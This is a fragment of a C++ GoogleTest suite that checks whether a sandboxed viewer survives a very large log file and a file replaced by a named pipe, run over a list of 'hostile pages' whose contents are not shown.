    write("site/big.log", std::string(400 * 1024, 'x') + "\n");
    show_site();
    choose("big.log");
    ASSERT_TRUE(run_until([&] { return !done.empty() && done.back() == dir / "site/big.log"; },
                          std::chrono::seconds(30)));
    fs::remove(dir / "site/big.log");
    ASSERT_EQ(mkfifo((dir / "site/big.log").c_str(), 0600), 0);
    engine().show_whole_text();
    choose("next.html");
    EXPECT_TRUE(run_until([&] { return title() == "Next"; }, std::chrono::seconds(30)));
}

INSTANTIATE_TEST_SUITE_P(Pages, SandboxE2E, ::testing::ValuesIn(kHostilePages),
                         [](const auto& page) { return std::string(page.param.name); });

}  // namespace
